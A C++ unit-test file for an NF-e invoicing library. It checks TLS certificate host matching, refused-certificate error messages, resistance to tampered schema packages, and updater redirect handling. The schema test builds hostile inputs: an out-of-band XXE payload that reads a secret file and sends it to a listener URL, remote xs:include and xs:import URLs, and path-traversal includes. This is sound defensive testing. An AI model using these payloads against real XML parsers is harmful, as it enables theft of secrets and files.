// What the library lets others decide: the servers it talks to and the schema packages it reads.

#include "platform/format.h"
#include "platform/paths.h"
#include "platform/text.h"
#include "support/host.h"
#include "support/installation.h"
#include "support/peers/scripted_server.h"

namespace kzr::testes {
namespace {

using testing::AllOf;
using testing::HasSubstr;
using testing::IsEmpty;
using testing::Not;

constexpr char kPodeTerChegado[] = "O pedido pode ter sido recebido pelo servidor.";
constexpr char kNaoChegou[] = "O pedido não foi recebido pelo servidor.";

class Trust : public TInstalacao {
protected:
    /// Points every service of the homologation list at `origem`, as "https://host:port".
    void ApontarServicosPara(std::string_view origem) const {
        const auto base = autoridade_.Endereco("x");
        SalvarArquivo(Substituir(autoridade_.ListaDeServidores(), base.substr(0, base.find("/2/SP/x")), origem),
                      "nfeServidoresHom.ini");
    }
};

TEST_F(Trust, TheCertificateGoesOnlyToAServerOfTheAddressName) {
    struct TCaso {
        const char* servidor;
        const char* nomesDoCertificado;
        bool confiavel;
    };
    for (const auto& [servidor, nomes, confiavel] : {
             TCaso{"127.0.0.1", "DNS:outro.exemplo", false},
             TCaso{"127.0.0.1", "IP:127.0.0.2,DNS:127.0.0.1", false},
             TCaso{"localhost", "DNS:outro.exemplo,IP:127.0.0.1", false},
             TCaso{"localhost", "DNS:*host", false},
             TCaso{"localhost", "DNS:localhost", true},
             TCaso{"127.0.0.1", "IP:127.0.0.1", true},
         }) {
        SCOPED_TRACE(Format("%s, %s", servidor, nomes));
        TServidorRoteirizado impostor(autoridade_.Pki.Servidor(nomes), autoridade_.Pki.Raiz(),
                                      [](const TPedidoRecebido&) { return TReacao{RespostaHttp(200, "<a/>")}; });
        ApontarServicosPara(Substituir(impostor.Url(""), "127.0.0.1", servidor));
        const auto erro = FalhaDe(::StatusDoServico, ini_, 1);
        if (confiavel) {
            EXPECT_THAT(impostor.Clientes(), testing::ElementsAre(autoridade_.Emitente.Nome));
        } else {
            EXPECT_THAT(erro, AllOf(HasSubstr("não é confiável"), HasSubstr(kNaoChegou)));
            impostor.EsperarConexoes();
            EXPECT_THAT(impostor.Clientes(), IsEmpty());
            EXPECT_THAT(impostor.Pedidos(), IsEmpty());
        }
    }
}

TEST_F(Trust, ARefusedCertificateSaysTheRequestNeverArrived) {
    SalvarArquivo(TPki("Outra").Cliente().Pkcs12(), "certificado.pfx");
    for (const auto* servico : {"StatusDoServico", "ConsultarNF"}) {
        const auto erro = std::string_view(servico) == "StatusDoServico"
                              ? FalhaDe(::StatusDoServico, ini_, 1)
                              : FalhaDe(::ConsultarNF, TNotaDeExemplo{}.Chave(), ini_, 1);
        EXPECT_THAT(erro, AllOf(HasSubstr("recusou a conexão segura (TLS)"), HasSubstr(kNaoChegou),
                                Not(HasSubstr(kPodeTerChegado))))
            << servico;
    }
    EXPECT_THAT(autoridade_.Pedidos(), IsEmpty());

    // Against a server that took the request and then went silent, the warning stays.
    SalvarArquivo(autoridade_.Emitente.Pkcs12(), "certificado.pfx");
    Configurar("TimeOut", "500");
    autoridade_.Falhar(TFalha::TravarDepois);
    EXPECT_THAT(FalhaDe(::StatusDoServico, ini_, 1), HasSubstr(kPodeTerChegado));
}

/// A schema file with `antes` before its root and `dentro` as the root's first child.
std::string Adulterado(std::string_view esquema, std::string_view antes, std::string_view dentro) {
    const size_t raiz = esquema.find('<', esquema.starts_with("<?") ? esquema.find("?>") : 0);
    const size_t fimDaRaiz = esquema.find('>', raiz) + 1;
    const auto nome = esquema.substr(raiz + 1, esquema.find_first_of(" \t\r\n>", raiz) - raiz - 1);
    const auto prefixo = nome.substr(0, nome.find(':') == nome.npos ? 0 : nome.find(':') + 1);
    return Concatenar(esquema.substr(0, raiz), antes, esquema.substr(raiz, fimDaRaiz - raiz),
                      Substituir(dentro, "xs:", prefixo), esquema.substr(fimDaRaiz));
}

TEST_F(Trust, ASchemaPackageReachesNoFileOutsideItsFolderAndNoNetwork) {
    TServidorRoteirizado escuta(autoridade_.Pki.Servidor(), autoridade_.Pki.Raiz(), [](const TPedidoRecebido&) {
        return TReacao{RespostaHttp(200, R"(<schema xmlns="http://www.w3.org/2001/XMLSchema"/>)")};
    });
    SalvarArquivo("SenhaCertificado=segredo", "segredo.txt");
    const auto remoto = escuta.Url("/tipos.xsd", "http");
    std::vector<std::string> esquemas;
    for (const auto* pasta : {"Esquemas/vm60/", "Esquemas/vm60/oficial/"}) {
        if (!ArquivoExiste(Concatenar(pasta, "consStatServ_v4.00.xsd"))) continue;
        esquemas.push_back(Concatenar(pasta, "consStatServ_v4.00.xsd"));
        // A harmless schema of the same namespace beside the folder, which only its place forbids.
        const auto namespaceNFe = R"(targetNamespace="http://www.portalfiscal.inf.br/nfe")";
        SalvarArquivo(Concatenar(R"(<schema xmlns="http://www.w3.org/2001/XMLSchema" )", namespaceNFe, "/>"),
                      Concatenar(pasta, "../fora.xsd"));
    }
    ASSERT_THAT(esquemas, Not(IsEmpty()));
    const auto originais = [&] {
        std::vector<std::string> textos;
        for (const auto& esquema : esquemas) textos.push_back(LerArquivo(esquema));
        return textos;
    }();
    EXPECT_EQ(FalhaDe(::StatusDoServico, ini_, 1), "");
    const auto pedidosValidos = autoridade_.Pedidos().size();

    const auto fora = [&](std::string_view esquema) { return CaminhoCompleto(Concatenar(esquema, "/../../fora.xsd")); };
    const std::pair<std::string, std::string> casos[] = {
        {Concatenar("<!DOCTYPE schema [<!ENTITY % segredo SYSTEM \"file://", CaminhoCompleto("segredo.txt"),
                    "\"><!ENTITY % envio \"<!ENTITY &#x25; vazar SYSTEM '", remoto,
                    "?%segredo;'>\">%envio;%vazar;]>\n"),
         ""},
        {"", Concatenar(R"(<xs:include schemaLocation = ")", remoto, R"("/>)")},
        {"", Concatenar(R"(<xs:import namespace="urn:x" schemaLocation=")", remoto, R"("/>)")},
        {"", Concatenar(R"(<xs:include xml:base=")", escuta.Url("/", "http"), R"(" schemaLocation="tipos.xsd"/>)")},
        {"", R"(<xs:include schemaLocation="../fora.xsd"/>)"},
        {"", R"(<xs:include schemaLocation="%2e%2e/fora.xsd"/>)"},
        {"", "FORA"},
    };
    for (const auto& [antes, dentro] : casos) {
        SCOPED_TRACE(antes + dentro);
        for (const auto& esquema : esquemas) {
            const auto incluir = dentro == "FORA"
                                     ? Concatenar(R"(<xs:include schemaLocation="file://)", fora(esquema), R"("/>)")
                                     : dentro;
            SalvarArquivo(Adulterado(LerArquivo(esquema), antes, incluir), esquema);
        }
        EXPECT_THAT(FalhaDe(::StatusDoServico, ini_, 1), HasSubstr("esquema"));
        for (size_t i = 0; i < esquemas.size(); ++i) SalvarArquivo(originais[i], esquemas[i]);
    }
    EXPECT_THAT(escuta.Pedidos(), IsEmpty());
    EXPECT_EQ(autoridade_.Pedidos().size(), pedidosValidos);
}

TEST_F(Trust, TheUpdaterFollowsNoRedirectAndAHostCanEndItsWait) {
    TServidorRoteirizado outro(autoridade_.Pki.Servidor(), autoridade_.Pki.Raiz(),
                               [](const TPedidoRecebido&) { return TReacao{RespostaHttp(200, "feito")}; });
    // The updater's port is the library's to fix; it says nothing while its user has not answered.
    TServidorRoteirizado atualizador(
        autoridade_.Pki.Servidor(), autoridade_.Pki.Raiz(),
        [&](const TPedidoRecebido& pedido) {
            if (!Contem(pedido.Cabecalho, "GET /1.0.0.1?")) return TReacao{};
            return TReacao{RespostaHttp(302, "", Concatenar("Location: ", outro.Url("/", "http"), "\r\n"))};
        },
        3210);
    EXPECT_THAT(FalhaDe(::AtualizarVersao, "1.0.0.1", 0, ini_), HasSubstr("(302)"));
    EXPECT_THAT(outro.Pedidos(), IsEmpty());
    const TVariavel espera("KZRNFE_UPDATER_TIMEOUT", "300");
    EXPECT_THAT(FalhaDe(::AtualizarVersao, "1.0.0.2", 0, ini_), HasSubstr("300 ms"));
    EXPECT_EQ(atualizador.Pedidos().size(), 2U);
}

}  // namespace
}  // namespace kzr::testes
